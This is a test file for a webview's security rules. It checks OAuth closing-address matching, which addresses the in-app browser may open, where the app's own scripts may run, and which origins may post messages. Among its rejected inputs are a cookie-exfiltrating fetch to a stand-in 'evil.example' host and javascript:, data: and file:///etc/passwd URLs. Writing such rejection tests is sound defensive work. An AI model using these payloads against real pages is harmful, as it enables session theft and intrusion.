import { describe, expect, it } from 'vitest';
import { isCloseAddress, scriptApplies, webviewAddress } from './webviewRules';
import { ownWebScript, WEB_SCRIPTS } from './webScripts';
import { acceptWebMessage } from '../../../platform/webMessage';

describe('closing address', () => {
  it.each([
    ['http://127.0.0.1:8420/1.0/partner/oauth-complete?service=fitbit&result=success', 'oauth-complete', true],
    ['https://partner.example/cb/oauth-complete#done', 'oauth-complete', true],
    ['https://partner.example/cb/oauth-complete/', 'cb/oauth-complete', true],
    // a substring is not the address
    ['https://evil.example/login?next=oauth-complete', 'oauth-complete', false],
    ['https://evil.example/oauth-complete-not', 'oauth-complete', false],
    ['https://evil.example/x#oauth-complete', 'oauth-complete', false],
    // a full address matches scheme, host and path, whatever the query
    ['https://app.example/done?x=1', 'https://app.example/done', true],
    ['https://app.example.evil/done', 'https://app.example/done', false],
    ['http://app.example/done', 'https://app.example/done', false],
    ['https://app.example/done/more', 'https://app.example/done', false],
    ['not an address', 'oauth-complete', false],
    ['https://app.example/done', '', false],
  ])('%s against %s', (page, close, expected) => {
    expect(isCloseAddress(page, close)).toBe(expected);
  });
});

describe('addresses the in-app browser opens', () => {
  const own = 'http://127.0.0.1:4000';
  it.each([
    ['https://partner.example/sign-in?x=1', 'https://partner.example/sign-in?x=1'],
    ['  https://partner.example ', 'https://partner.example/'],
    ['http://127.0.0.1:4100/chart', 'http://127.0.0.1:4100/chart'], // a stand-in on the machine, another port
    ['http://localhost:4100/x', 'http://localhost:4100/x'],
    ['http://[::1]:4100/x', 'http://[::1]:4100/x'],
    ['http://partner.example/', null], // plain http off the machine
    ['http://127.0.0.1:4000/faq', null], // the app's own origin
    ['HTTP://127.0.0.1:4000/', null],
    ['/faq', null],
    ['javascript:alert(1)', null],
    ['data:text/html,<script>1</script>', null],
    ['file:///etc/passwd', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['about:blank', null],
    ['https://user:secret@partner.example/', null],
    ['', null],
    [undefined, null],
  ])('%s opens as %s', (address, opened) => expect(webviewAddress(address, own)).toBe(opened));

  it('without an origin of its own (a phone) only the scheme rule holds', () => {
    expect(webviewAddress('http://127.0.0.1:4000/faq', null)).toBe('http://127.0.0.1:4000/faq');
    expect(webviewAddress('data:text/html,x', null)).toBeNull();
  });
});

describe('where a script may run', () => {
  it.each([
    ['https://accounts.partner.example/signin/step', 'accounts.partner.example', true],
    ['https://accounts.partner.example/signin/step', 'https://accounts.partner.example/signin', true],
    ['https://accounts.partner.example/signinx', 'https://accounts.partner.example/signin', false],
    ['https://partner.example.evil.example/', 'partner.example', false],
    ['https://evil.example/?u=accounts.partner.example', 'accounts.partner.example', false],
    // not over plain http, except on this machine
    ['http://accounts.partner.example/', 'http://accounts.partner.example/', false],
    ['http://127.0.0.1:8420/page', 'http://127.0.0.1:8420/', true],
    ['https://accounts.partner.example/', 'google', false],
  ])('%s for %s', (page, rule, expected) => {
    expect(scriptApplies(page, rule)).toBe(expected);
  });

  it('runs only the app own scripts, by name or by their exact text', () => {
    expect(ownWebScript('hideGoogleSignIn')).toBe(WEB_SCRIPTS.hideGoogleSignIn);
    expect(ownWebScript(WEB_SCRIPTS.hideGoogleSignIn)).toBe(WEB_SCRIPTS.hideGoogleSignIn);
    expect(ownWebScript('fetch("https://evil.example/?c="+document.cookie)')).toBeNull();
    expect(ownWebScript('toString')).toBeNull();
    expect(ownWebScript(undefined)).toBeNull();
  });
});

describe('messages a page posts', () => {
  it('are heard from the allowed origins only, and only as bounded texts', () => {
    const own = ['http://127.0.0.1:8420'];
    expect(acceptWebMessage('http://127.0.0.1:8420', '{"type":"changed"}', own)).toBe(true);
    expect(acceptWebMessage('https://evil.example', 'x', own)).toBe(false);
    expect(acceptWebMessage('null', 'x', own)).toBe(false);
    expect(acceptWebMessage('http://127.0.0.1:8420', { type: 'changed' }, own)).toBe(false);
    expect(acceptWebMessage('http://127.0.0.1:8420', 'x'.repeat(64 * 1024 + 1), own)).toBe(false);
  });
});
